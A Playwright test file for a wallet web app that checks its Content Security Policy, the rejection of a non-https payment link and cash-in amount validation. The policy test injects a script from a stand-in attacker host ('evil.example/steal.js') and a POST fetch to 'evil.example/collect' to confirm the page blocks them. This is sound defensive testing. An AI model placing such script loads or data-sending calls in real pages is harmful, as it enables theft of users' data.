import type { Page } from '@playwright/test';

import { expect, test } from '../support/fixtures';
import { startSignedIn } from '../support/session';
import { expectCashInKept, sendDragonPayCashIn } from '../support/wallet';

// The start page's policy and the addresses the app agrees to open.

const t = (page: Page, name: string) => page.locator(`[data-test="${name}"]`);

/** What the page's policy refused while `act` ran, as "directive uri". */
async function refusedDuring(page: Page, act: string): Promise<string[]> {
  return page.evaluate(async (code) => {
    const seen: string[] = [];
    const listen = (e: SecurityPolicyViolationEvent) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`);
    document.addEventListener('securitypolicyviolation', listen);
    await new Function(`return (async () => { ${code} })()`)().catch(() => undefined);
    await new Promise((r) => setTimeout(r, 300));
    document.removeEventListener('securitypolicyviolation', listen);
    return seen;
  }, act);
}

test('the start page carries a policy from the settings and refuses other hosts', async ({
  page,
  expectConsoleError,
}) => {
  // The refusals of this test show in the console.
  expectConsoleError(/Content Security Policy|Refused to/);
  await page.goto('/list');
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("default-src 'self'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toMatch(/script-src 'self' http:\/\/127\.0\.0\.1:\* 'unsafe-hashes' 'sha256-/);

  // A foreign script, a call to a foreign host and a foreign frame are all refused by the page.
  // (new Function itself is an eval: evaluate runs outside the policy, the code inside it not.)
  const refused = await refusedDuring(
    page,
    `
    const s = document.createElement('script');
    s.src = 'https://evil.example/steal.js';
    document.head.appendChild(s);
    await fetch('https://evil.example/collect', { method: 'POST', body: 'x' });
    `,
  );
  expect(refused).toEqual(
    expect.arrayContaining([
      'script-src-elem https://evil.example/steal.js',
      expect.stringMatching(/^connect-src https:\/\/evil\.example/),
    ]),
  );
  // The styles the build loads after the first paint do apply (their handler is allowed).
  await expect
    .poll(() =>
      page.evaluate(() =>
        [...document.querySelectorAll('link[rel=stylesheet][href^="styles-"]')].every(
          (l) => (l as HTMLLinkElement).media !== 'print',
        ),
      ),
    )
    .toBe(true);
});

test('a cash-in payment page that is not an https address is not opened', async ({
  page,
  control,
  context,
}) => {
  await startSignedIn(page, control, '/wallet');
  await expect(t(page, 'wallet-balance')).toBeVisible();
  await control.faults({
    path: '/custom-marlo/generate-dragonpay-url',
    status: 200,
    body: { url: 'http://evil.example/pay' },
  });
  const popups: string[] = [];
  context.on('page', (p) => popups.push(p.url()));
  await sendDragonPayCashIn(page);
  await expectCashInKept(page, 'The payment page could not be opened. Please try again.');
  expect(await control.log('/custom-marlo/generate-dragonpay-url')).toHaveLength(1);
  expect(popups).toEqual([]);
});

test('cash-in amounts outside the bounds or with more than two decimals are not sent', async ({
  page,
  control,
}) => {
  await startSignedIn(page, control, '/wallet');
  await t(page, 'wallet-cashin').click();
  await t(page, 'cashin-dragonpay').check();
  for (const [amount, problem] of [
    ['1e20', 'Enter an amount from ₱ 100 to ₱ 50,000.'],
    ['0.001', 'Enter an amount from ₱ 100 to ₱ 50,000.'],
    ['250.005', 'An amount has at most two decimals.'],
  ]) {
    await t(page, 'cashin-amount').fill(amount);
    await expect(t(page, 'cashin-amount-problem')).toHaveText(problem);
    await expect(t(page, 'cashin-continue')).toBeDisabled();
  }
  await t(page, 'cashin-amount').fill('250.50');
  await expect(t(page, 'cashin-amount-problem')).toHaveText('');
  await expect(t(page, 'cashin-continue')).toBeEnabled();
  expect(await control.log('/custom-marlo/transactions')).toHaveLength(0);
});
